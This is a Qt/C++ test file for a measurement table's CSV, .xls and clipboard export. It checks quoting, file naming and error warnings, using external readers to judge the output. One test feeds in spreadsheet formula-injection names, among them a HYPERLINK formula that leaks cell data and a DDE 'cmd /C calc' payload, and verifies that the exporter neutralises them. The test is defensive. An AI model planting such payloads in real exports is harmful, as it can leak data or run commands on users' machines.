/*
 * Exports the results table as CSV, as an .xls workbook and through the clipboard, and lets other
 * programs (cmp, Python with csv and xlrd, soffice, xclip) judge most of the results, so the
 * checks do not depend on the exporter's own idea of its formats. For each test init builds a new
 * folder, scene and table; a test then fills rows, puts the path to save at into m_answer and
 * starts the export. Handlers set by init replace the file dialog and the question boxes: one
 * returns m_answer and logs the request, the other gathers questions in m_asked. cleanup releases
 * rows, table, items and scene in that order.
 */
#include "calibration.h"
#include "officecells.h"
#include "results/tablehost.h"
#include "results/tableview.h"
#include "questionlog.h"
#include "scene/globalcalibration.h"
#include "tableitems.h"
#include "testfiles.h"

#include <QClipboard>
#include <QComboBox>
#include <QGraphicsScene>
#include <QGuiApplication>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTableWidget>
#include <QTemporaryDir>
#include <QTest>

#include <memory>
#include <vector>

namespace {

// The table asks its host for the folder and document name from which it forms default paths, and
// hands the CSV editor request to it. Both answers are plain fields, so a test can change them
// just before it exports.
class ExportHost : public TableHost
{
public:
    void resetSelection() override {}
    void cloneSelection() override {}
    QString docPath() const override { return folder; }
    QString getCurrentFileName() override { return name; }
    void openCsvEditor(const QString& path, QChar delimiter) override
    {
        // Path and separator go in by one arg call, which replaces both places at once; two
        // chained calls would also replace a "%2" that happened to stand in the path.
        editorCalls << QStringLiteral("%1 %2").arg(path, delimiter);
    }
    QString folder;
    QString name = QStringLiteral("untitled");
    QStringList editorCalls;
};

// Runs a program we did not write; its absence fails the test.
QByteArray runTool(const QString& program, const QStringList& args, int* code)
{
    // The exit code goes to the caller through code, with -1 for a program that did not start or
    // crashed. The returned bytes are the standard output followed by the error output, so a
    // failed check can print the reason; a caller that parses them as JSON relies on the tool
    // writing nothing to its error output.
    QProcess p;
    p.start(program, args);
    if (!p.waitForStarted()) {
        *code = -1;
        return program.toUtf8() + " did not start (scripts/setup.sh installs it)";
    }
    p.waitForFinished(120000);
    *code = p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1;
    return p.readAllStandardOutput() + p.readAllStandardError();
}

} // namespace

// The private members form the fixture shared by the tests. QtTest uses one object for the whole
// run, so whatever init does not set again keeps its value from the test before.
class tst_TableExport : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void init();
    void cleanup();

    void csvBytes_data();
    void csvBytes();
    void csvNamesReadBack();
    void formulaNamesStayText_data();
    void formulaNamesStayText();
    void clipboardText_data();
    void clipboardText();
    void clipboardReadByXclip();
    void workbookReadByOthers();
    void workbookNameGetsItsSuffix_data();
    void workbookNameGetsItsSuffix();
    void failedExportsWarnOnce_data();
    void failedExportsWarnOnce();
    void tooLargeWorkbookSaysWhy_data();
    void tooLargeWorkbookSaysWhy();
    void editorGetsDefaultPath();

private:
    RowItem* addRow(const QString& name, QList<double> values, bool update);
    void fillTable();

    // New for each test, which lets a test compare the folder's whole listing with the files it
    // expects.
    std::unique_ptr<QTemporaryDir> m_dir;
    std::unique_ptr<QGraphicsScene> m_scene;
    std::unique_ptr<tableview> m_table;
    // Owns the items, although they are also in m_scene. A scene deletes the items it still holds,
    // so these must be destroyed first; a destroyed item takes itself out of its scene.
    std::vector<std::unique_ptr<RowItem>> m_items;
    ExportHost m_host;
    QList<OperatorQuestion> m_asked;
    // One entry for each time a save path was asked for, as "caption|proposed path|filter".
    // Comparing the whole list also shows that the question came exactly once.
    QStringList m_saveCaptions;
    // What the replaced file dialog returns. Set it before calling Save or onSaveXLS, because init
    // leaves the value of the previous test in place.
    QString m_answer;
};

// The table gets its host before any row or export, and the global calibration is created here
// because the workbook tests write its unit name. Both question handlers are in place before the
// test body runs, so an export does not stop at a dialog.
void tst_TableExport::init()
{
    m_dir = std::make_unique<QTemporaryDir>();
    m_host.folder = m_dir->path();
    m_host.editorCalls.clear();
    m_scene = std::make_unique<QGraphicsScene>();
    m_table = std::make_unique<tableview>();
    m_table->setHost(&m_host);
    createGlobalCalibration();
    m_saveCaptions.clear();
    recordQuestions(m_asked);
    // The lambda captures this and not the path, so it reads m_answer at the moment of the export.
    // A test may therefore choose the path after init.
    setAskSaveFileHandler([this](const QString& caption, const QString& path, const QString& filter) {
        m_saveCaptions << caption + QLatin1Char('|') + path + QLatin1Char('|') + filter;
        return m_answer;
    });
}

// Handlers go first, since they refer to members of this object. Each row is removed while its
// item and the table both exist; then the table goes, then the items, and the scene last, because
// a scene destroyed earlier would delete items that m_items still owns.
void tst_TableExport::cleanup()
{
    setAskOperatorHandler({});
    setAskSaveFileHandler({});
    for (auto& item : m_items)
        m_table->RemoveRow(item.get());
    m_table.reset();
    m_items.clear();
    m_scene.reset();
    deleteGlobalCalibration();
}

// Identifiers count up from 1000 within one test: the first item gets 1000, the second 1001.
// Values are numbered from 1, so values.at(0) becomes value 1, the Dist1 column. With update set,
// the row goes through EditRow as well, which writes its value cells a second time.
RowItem* tst_TableExport::addRow(const QString& name, QList<double> values, bool update)
{
    m_items.push_back(std::make_unique<RowItem>(quint32(1000 + m_items.size()), name));
    RowItem* item = m_items.back().get();
    m_scene->addItem(item);
    for (int i = 0; i < values.size(); ++i)
        item->setValue(i + 1, values.at(i));
    m_table->AddRow(item);
    if (update)
        m_table->EditRow(item, item->getGUID());
    return item;
}

// Two updated rows and one never updated; a row shows the same texts either way.
void tst_TableExport::fillTable()
{
    // The tenth number is the custom value, here 7.25, and the ninth has no column in the table.
    // The stored export files depend on these exact numbers, names and order, so a change here
    // needs new expected files.
    addRow(QStringLiteral("Line7"), {12.3456, 3, 45, 0, 100.5, 20, 5, 2.5, 0, 7.25}, true);
    addRow(QStringLiteral("Circle2"), {1, 2, 90, 180, 3.14159, 6.5, 1.5, 1.5, 0, 3}, false);
    addRow(QStringLiteral("Point0"), {0.5, 0, 0, 0, 0, 0, 0, 0, 0, 0}, true);
}

void tst_TableExport::csvBytes_data()
{
    // The delimiter is the index in the combo box: 0 for the semicolon, 1 for the comma.
    QTest::addColumn<int>("delimiter");
    QTest::addColumn<bool>("filled");
    QTest::addColumn<int>("sortClicks");
    QTest::addColumn<QString>("expected");
    QTest::newRow("semicolon") << 0 << true << 0 << "rows_semicolon.csv";
    QTest::newRow("comma") << 1 << true << 0 << "rows_comma.csv";
    QTest::newRow("empty table") << 0 << false << 0 << "empty.csv";
    // One click on Dist1 sorts upwards: 0.5, 1, 12.3456, so the file must list Point0, Circle2,
    // Line7. This shows that the export follows the order on screen and not the order in which
    // rows were added.
    QTest::newRow("sorted by Dist1") << 0 << true << 1 << "rows_sorted.csv";
}

// Compares the saved file byte for byte with a stored one, so line ends, encoding and a trailing
// separator count as much as the values. The separator is picked in the combo box, as an operator
// would do it.
void tst_TableExport::csvBytes()
{
    QFETCH(int, delimiter);
    QFETCH(bool, filled);
    QFETCH(int, sortClicks);
    QFETCH(QString, expected);
    if (filled)
        fillTable();
    for (int i = 0; i < sortClicks; ++i)
        QMetaObject::invokeMethod(m_table.get(), "OnSectionClicked", Q_ARG(int, 2));
    m_table->findChild<QComboBox*>(QStringLiteral("comboBoxDelimiter"))->setCurrentIndex(delimiter);
    m_answer = m_dir->filePath(QStringLiteral("out.csv"));
    m_table->Save();
    // The proposed path joins the host's folder and document name with the .csv suffix. It is only
    // a proposal: the file is written to m_answer, which here has another name.
    QCOMPARE(m_saveCaptions, QStringList{QStringLiteral("Select CSV|%1/untitled.csv|CSV files (*.csv)").arg(m_dir->path())});
    QVERIFY(m_asked.isEmpty());
    int code = -1;
    const QByteArray out =
        runTool(QStringLiteral("cmp"), {QStringLiteral(OPTRIX_TEST_DATA "/export/") + expected, m_answer}, &code);
    // On a difference cmp reports the position of the first differing byte, and that text becomes
    // the failure message.
    QVERIFY2(code == 0, out.constData());
    QCOMPARE(m_table->getCSVchar(), delimiter ? QStringLiteral(",") : QStringLiteral(";"));
}

// Writes names that hold separators, quotes and line breaks, and expects Python's csv module to
// return them unchanged. A name that is not quoted, or whose inner quotes are not doubled, would
// split into more fields or records and fail either the field count or the comparison.
void tst_TableExport::csvNamesReadBack()
{
    const QStringList names{QStringLiteral("a;b"), QStringLiteral("c,d"), QStringLiteral("say \"hi\""),
                            QStringLiteral("two\nlines"), QStringLiteral("cr\rhere"), QStringLiteral("plain")};
    for (const QString& name : names)
        addRow(name, {1.5, 2}, true);
    // Both separators are needed: "a;b" must be quoted in a semicolon file, while "c,d" must be
    // quoted in a comma file.
    for (int delimiter : {0, 1}) {
        m_table->findChild<QComboBox*>(QStringLiteral("comboBoxDelimiter"))->setCurrentIndex(delimiter);
        m_answer = m_dir->filePath(QStringLiteral("names%1.csv").arg(delimiter));
        m_table->Save();
        int code = -1;
        // Opening with newline='' keeps Python from translating line ends, so the lone carriage
        // return in "cr\rhere" reaches the parser as it was written. The header record is skipped,
        // the others must have 11 fields, and the names come back as JSON because a plain print
        // could not tell a line break inside a name from one between names.
        const QByteArray out = runTool(
            QStringLiteral("/usr/bin/python3"),
            {QStringLiteral("-c"),
             QStringLiteral("import csv,sys,json\n"
                            "rows=list(csv.reader(open(sys.argv[1],newline='',encoding='utf-8'),delimiter=sys.argv[2]))\n"
                            "assert all(len(r)==11 for r in rows[1:]), rows\n"
                            "print(json.dumps([r[0] for r in rows[1:]]))"),
             m_answer, delimiter ? QStringLiteral(",") : QStringLiteral(";")},
            &code);
        QVERIFY2(code == 0, out.constData());
        const QJsonArray read = QJsonDocument::fromJson(out).array();
        QStringList readNames;
        for (const QJsonValue& v : read)
            readNames << v.toString();
        QCOMPARE(readNames, names);
    }
}

// Crosses three ways of exporting with three separators at which a spreadsheet may split, nine
// cases in total. The delimiter column has no effect on the clipboard cases.
void tst_TableExport::formulaNamesStayText_data()
{
    QTest::addColumn<bool>("clipboard");
    QTest::addColumn<int>("delimiter");
    QTest::addColumn<QChar>("reader"); // the separator the spreadsheet splits at
    const QList<QPair<const char*, QChar>> readers{{"comma", u','}, {"semicolon", u';'}, {"tab", u'\t'}};
    for (const auto& [name, reader] : readers) {
        QTest::addRow("Save CSV, semicolon, read at %s", name) << false << 0 << reader;
        QTest::addRow("Save CSV, comma, read at %s", name) << false << 1 << reader;
        QTest::addRow("Copy CSV, read at %s", name) << true << 0 << reader;
    }
}

// Names come from documents: a spreadsheet opening the export never runs one as a formula,
// whichever separator it splits the lines at (splitting at another than the file's, it honours no
// quotes and cuts a name at that separator or a line break); at the file's own separator each
// name is one text cell, with an apostrophe before every formula start, and the measures keep
// their columns, negative ones numbers.
void tst_TableExport::formulaNamesStayText()
{
    QFETCH(bool, clipboard);
    QFETCH(int, delimiter);
    QFETCH(QChar, reader);
    // Each name and how the spreadsheet shows it (its end, where a carriage return leads).
    const QList<QPair<QString, QString>> names{
        {QStringLiteral("plain"), QStringLiteral("plain")},
        {QStringLiteral("=1+1"), QStringLiteral("'=1+1")},
        {QStringLiteral("=HYPERLINK(\"http://127.0.0.1/?leak=\"&A3,\"click\")"),
         QStringLiteral("'=HYPERLINK(\"http://127.0.0.1/?leak=\"&A3,\"click\")")},
        {QStringLiteral("=cmd|' /C calc'!A0"), QStringLiteral("'=cmd|' /C calc'!A0")},
        {QStringLiteral("+1+2"), QStringLiteral("'+1+2")},
        {QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
        {QStringLiteral("@SUM(1,2)"), QStringLiteral("'@SUM(1,2)")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t'=1+1")},
        {QStringLiteral("\r=1+1"), QStringLiteral("'=1+1")},
        {QStringLiteral("x,=1+1"), QStringLiteral("x,'=1+1")},
        {QStringLiteral("x;-1"), QStringLiteral("x;'-1")},
        {QStringLiteral("x\t@1"), QStringLiteral("x\t'@1")},
        {QStringLiteral("x\n=1+1"), QStringLiteral("x\n'=1+1")},
        {QStringLiteral("x, y"), QStringLiteral("x, y")}};
    // The first measure of each row is -4.5: it starts with a minus sign like the name "-2+3", yet
    // must stay a number, so an apostrophe put before each minus in the line would be noticed.
    for (const auto& [name, shown] : names)
        addRow(name, {-4.5, 2}, true);
    // The copied text is separated by tabs; the CSV branch below replaces this with the separator
    // the table reports.
    QChar separator = QLatin1Char('\t');
    m_answer = m_dir->filePath(QStringLiteral("names.csv"));
    if (clipboard) {
        m_table->onCopy();
        // The clipboard text goes into a file so that the same spreadsheet reader handles both
        // kinds of export.
        writeFile(m_answer, QGuiApplication::clipboard()->text(QClipboard::Clipboard).toUtf8());
    } else {
        m_table->findChild<QComboBox*>(QStringLiteral("comboBoxDelimiter"))->setCurrentIndex(delimiter);
        separator = m_table->getCSVchar().at(0);
        m_table->Save();
    }
    QVERIFY(m_asked.isEmpty());
    QString why;
    const QList<QList<OfficeCell>> rows = officeCells(m_answer, reader, m_dir->path(), &why);
    // Asks for more rows than names, not an exact count: a reader splitting at another separator
    // ignores the quotes, so a name with a line break may spread over several rows.
    QVERIFY2(rows.size() > names.size(), qPrintable(why));
    QCOMPARE(formulasOf(rows), QStringList());
    // With a foreign separator the columns mean nothing, so the absence of formulas is all that
    // can be checked. The exact layout is compared below only when reader and writer agree.
    if (reader != separator)
        return;
    QCOMPARE(rows.size(), names.size() + 1);
    // The copy has the GUID column after the name.
    const int distance = clipboard ? 2 : 1;
    // Row 0 is the header, so name i is in row i + 1. Each row must have as many cells as the
    // first data row, which fails if a name spilled over into the columns of the measures.
    for (int i = 0; i < names.size(); ++i) {
        const QList<OfficeCell>& row = rows.at(i + 1);
        QCOMPARE(row.size(), rows.at(1).size());
        const OfficeCell& name = row.at(0);
        QCOMPARE(name.type, QStringLiteral("string"));
        QVERIFY2(name.text.endsWith(names.at(i).second), qPrintable(name.text));
        QCOMPARE(row.at(distance).type, QStringLiteral("float"));
        QCOMPARE(row.at(distance).text, QStringLiteral("-4.5"));
    }
}

void tst_TableExport::clipboardText_data()
{
    QTest::addColumn<bool>("filled");
    QTest::addColumn<QString>("expected");
    QTest::newRow("empty table") << false << QStringLiteral("empty.txt");
    QTest::newRow("rows") << true << QStringLiteral("rows_clipboard.txt");
}

// The clipboard is emptied first, so text left by an earlier test cannot pass for the result of
// this copy.
void tst_TableExport::clipboardText()
{
    QFETCH(bool, filled);
    QFETCH(QString, expected);
    if (filled)
        fillTable();
    QGuiApplication::clipboard()->clear();
    m_table->onCopy();
    QCOMPARE(QGuiApplication::clipboard()->text(QClipboard::Clipboard),
             QString::fromUtf8(readAll(QStringLiteral(OPTRIX_TEST_DATA "/export/") + expected)));
}

// Under an X server (ctest runs it as tst_tableexport_xclip under xvfb-run): what another program
// pastes is the same text.
void tst_TableExport::clipboardReadByXclip()
{
    if (QGuiApplication::platformName() != QLatin1String("xcb"))
        QSKIP("needs an X display: ctest runs this under xvfb-run as tst_tableexport_xclip");
    fillTable();
    m_table->onCopy();
    QProcess xclip;
    // The window that owns the clipboard answers while the reader runs: no blocking wait.
    xclip.start(QStringLiteral("xclip"), {QStringLiteral("-o"), QStringLiteral("-selection"), QStringLiteral("clipboard")});
    QVERIFY2(xclip.waitForStarted(), "xclip did not start (scripts/setup.sh installs it)");
    // Waits up to ten seconds with the event loop running, since this process has to serve the
    // clipboard request that xclip makes.
    QTRY_VERIFY_WITH_TIMEOUT(xclip.state() == QProcess::NotRunning, 10000);
    QCOMPARE(xclip.exitCode(), 0);
    // Compares raw bytes, so the encoding offered to other programs is checked together with the
    // text.
    QCOMPARE(xclip.readAllStandardOutput(), readAll(QStringLiteral(OPTRIX_TEST_DATA "/export/rows_clipboard.txt")));
}

// Two independent readers open the workbook: xlrd compares the cells, and soffice shows that an
// office program accepts the file as well.
void tst_TableExport::workbookReadByOthers()
{
    fillTable();
    globalCalibration->calibrationUnitName = QStringLiteral("Micron");
    // Only the last suffix is replaced and the name is put in lower case: "Sample.Plate.cvn" is
    // proposed as "sample.plate.xls".
    m_host.name = QStringLiteral("Sample.Plate.cvn");
    m_answer = m_dir->filePath(QStringLiteral("out.xls"));
    m_table->onSaveXLS();
    QCOMPARE(m_saveCaptions,
             QStringList{QStringLiteral("Select XLS|%1/sample.plate.xls|XLS files (*.xls)").arg(m_dir->path())});
    QVERIFY(m_asked.isEmpty());

    int code = -1;
    QByteArray out = runTool(
        QStringLiteral("/usr/bin/python3"),
        {QStringLiteral("-c"),
         QStringLiteral("import xlrd,sys,json\n"
                        "s=xlrd.open_workbook(sys.argv[1]).sheet_by_index(0)\n"
                        "print(json.dumps([s.row_values(r) for r in range(s.nrows)]))"),
         m_answer},
        &code);
    QVERIFY2(code == 0, out.constData());
    const QJsonArray rows = QJsonDocument::fromJson(out).array();
    // The sheet starts with a row for the unit name and a row of headings, followed by the three
    // rows of fillTable.
    QCOMPARE(rows.size(), 2 + 3);
    QCOMPARE(rows.at(0).toArray().at(0).toString(), QStringLiteral("Micron"));
    QCOMPARE(rows.at(1).toArray().at(0).toString(), QStringLiteral("NAME"));
    QCOMPARE(rows.at(1).toArray().at(9).toString(), QStringLiteral("CUSTOM"));
    const QTableWidget* table = m_table->tableWidget();
    for (int r = 0; r < 3; ++r) {
        const QJsonArray row = rows.at(2 + r).toArray();
        QCOMPARE(row.at(0).toString(), table->item(r, 0)->text());
        // The sheet has no identifier column, so table column c is sheet column c - 1: Dist1 moves
        // from 2 to 1 and Custom from 10 to 9.
        for (int column = 2; column < 11; ++column) {
            // Cuts the unit off the shown text: "12.35*mm" gives "12.35", and an angle without a
            // star stays whole. The sheet must therefore hold the rounded number the operator
            // sees, not the measured 12.3456.
            const QString text = table->item(r, column)->text().section(QLatin1Char('*'), 0, 0);
            QCOMPARE(row.at(column - 1).toDouble(), text.toDouble());
        }
    }

    const QString converted = m_dir->filePath(QStringLiteral("lo"));
    out = runTool(QStringLiteral("soffice"),
                  {sharedOfficeProfile(), QStringLiteral("--headless"), QStringLiteral("--convert-to"),
                   QStringLiteral("csv"), QStringLiteral("--outdir"), converted, m_answer},
                  &code);
    QVERIFY2(code == 0, out.constData());
    const QByteArray csv = readAll(converted + QStringLiteral("/out.csv"));
    QVERIFY2(csv.startsWith("Micron") && csv.contains("Circle2"), csv.constData());
}

// A suffix is added only to a name that has none; a suffix the operator typed is kept even if it
// is not .xls.
void tst_TableExport::workbookNameGetsItsSuffix_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("written");
    QTest::newRow("no suffix") << "res3" << "res3.xls";
    QTest::newRow("workbook suffix") << "res3.xls" << "res3.xls";
    QTest::newRow("other suffix kept") << "res3.data" << "res3.data";
}

void tst_TableExport::workbookNameGetsItsSuffix()
{
    QFETCH(QString, typed);
    QFETCH(QString, written);
    fillTable();
    m_answer = m_dir->filePath(typed);
    m_table->onSaveXLS();
    QVERIFY(m_asked.isEmpty());
    // Hidden files are listed too, so a temporary file left beside the workbook would fail the
    // comparison.
    QCOMPARE(QDir(m_dir->path()).entryList(QDir::Files | QDir::Hidden), QStringList{written});
    int code = -1;
    const QByteArray out = runTool(
        QStringLiteral("/usr/bin/python3"),
        {QStringLiteral("-c"),
         QStringLiteral("import xlrd,sys\nprint(xlrd.open_workbook(sys.argv[1]).sheet_by_index(0).nrows)"),
         m_dir->filePath(written)},
        &code);
    QVERIFY2(code == 0, out.constData());
    // Two leading rows and three items make 5; trimmed removes the line end that Python's print
    // adds.
    QCOMPARE(out.trimmed(), QByteArray("5"));
}

void tst_TableExport::failedExportsWarnOnce_data()
{
    QTest::addColumn<bool>("workbook");
    QTest::addColumn<int>("rows");
    QTest::addColumn<bool>("missingFolder");
    QTest::newRow("csv, missing folder") << false << 3 << true;
    QTest::newRow("workbook, missing folder") << true << 3 << true;
    // One row too many: an .xls sheet has 65,536 rows and the unit and heading rows take two,
    // which leaves 65,534 for items.
    QTest::newRow("workbook, 65,535 rows") << true << 65535 << false;
}

void tst_TableExport::failedExportsWarnOnce()
{
    QFETCH(bool, workbook);
    QFETCH(int, rows);
    QFETCH(bool, missingFolder);
    // A count of 3 stands for the usual rows of fillTable; any other count fills the widget
    // directly.
    if (rows == 3) {
        fillTable();
    } else {
        // Rows straight into the widget: the export reads cells, not items.
        QTableWidget* table = m_table->tableWidget();
        table->setRowCount(rows);
        for (int r = 0; r < rows; ++r)
            table->setItem(r, 0, new QTableWidgetItem(QStringLiteral("Line%1").arg(r)));
    }
    m_answer = m_dir->filePath(missingFolder ? QStringLiteral("gone/out") : QStringLiteral("out"))
               + (workbook ? QStringLiteral(".xls") : QStringLiteral(".csv"));
    if (workbook)
        m_table->onSaveXLS();
    else
        m_table->Save();
    // One warning must name the path that could not be written, and the folder must hold no file
    // afterwards, not even a hidden or partly written one.
    QCOMPARE(m_asked.size(), 1);
    QCOMPARE(m_asked.first().icon, QMessageBox::Warning);
    QVERIFY(m_asked.first().text.contains(m_answer));
    QVERIFY(!QFileInfo::exists(m_answer));
    QCOMPARE(QDir(m_dir->path()).entryList(QDir::Files | QDir::Hidden), QStringList());
    if (rows != 3)
        m_table->tableWidget()->setRowCount(0);
}

// A table the format cannot hold is refused with what is too large, the format's limit and what
// to do instead; nothing is written. Counts read with their thousands apart even in the C locale.
void tst_TableExport::tooLargeWorkbookSaysWhy_data()
{
    QTest::addColumn<int>("rows");
    QTest::addColumn<int>("nameRow");
    QTest::addColumn<int>("nameLength");
    QTest::addColumn<int>("unitLength");
    QTest::addColumn<QString>("why");
    QTest::newRow("65,535 rows") << 65535 << 0 << 5 << 10
                                 << "65,535 rows is more than an .xls sheet holds (65,534): use Export CSV";
    // Rows are counted from 0 here and from 1 in the message, so nameRow 1 is reported as row 2.
    // In each case just one limit is exceeded, so the reason given cannot come from another.
    QTest::newRow("name of 32,768 characters") << 3 << 1 << 32768 << 10
        << "32,768 characters in the name of row 2 is more than an .xls cell holds (32,767): use Export CSV";
    QTest::newRow("unit name of 40,000 characters") << 3 << 0 << 5 << 40000
        << "40,000 characters in the unit name is more than an .xls cell holds (32,767): use Export CSV";
}

void tst_TableExport::tooLargeWorkbookSaysWhy()
{
    QFETCH(int, rows);
    QFETCH(int, nameRow);
    QFETCH(int, nameLength);
    QFETCH(int, unitLength);
    QFETCH(QString, why);
    // A default-constructed QLocale is the current default, kept here so that it can be put back.
    const QLocale before;
    QLocale::setDefault(QLocale::c());
    QTableWidget* table = m_table->tableWidget();
    table->setRowCount(rows);
    for (int r = 0; r < rows; ++r)
        table->setItem(r, 0, new QTableWidgetItem(r == nameRow ? QString(nameLength, 'n') : QStringLiteral("Line%1").arg(r)));
    globalCalibration->calibrationUnitName = QString(unitLength, 'u');
    m_answer = m_dir->filePath(QStringLiteral("out.xls"));
    m_table->onSaveXLS();
    // The table is emptied and the locale restored before the first check, because a failed
    // QCOMPARE leaves the function at once and would carry the C locale into later tests.
    table->setRowCount(0);
    QLocale::setDefault(before);
    QCOMPARE(m_asked.size(), 1);
    QCOMPARE(m_asked.first().icon, QMessageBox::Warning);
    QCOMPARE(m_asked.first().text, QStringLiteral("The file %1 was not written: %2").arg(m_answer, why));
    QCOMPARE(QDir(m_dir->path()).entryList(QDir::Files | QDir::Hidden), QStringList());
}

// The default path handed to the editor is made like the one for saving: "Wafer.CVN" becomes
// "wafer.csv" although its suffix is in capitals, and the separator is the one chosen in the combo
// box.
void tst_TableExport::editorGetsDefaultPath()
{
    m_host.name = QStringLiteral("Wafer.CVN");
    m_table->findChild<QComboBox*>(QStringLiteral("comboBoxDelimiter"))->setCurrentIndex(1);
    m_table->Read();
    QCOMPARE(m_host.editorCalls, QStringList{QStringLiteral("%1/wafer.csv ,").arg(m_dir->path())});
}

QTEST_MAIN(tst_TableExport)
#include "tst_tableexport.moc"
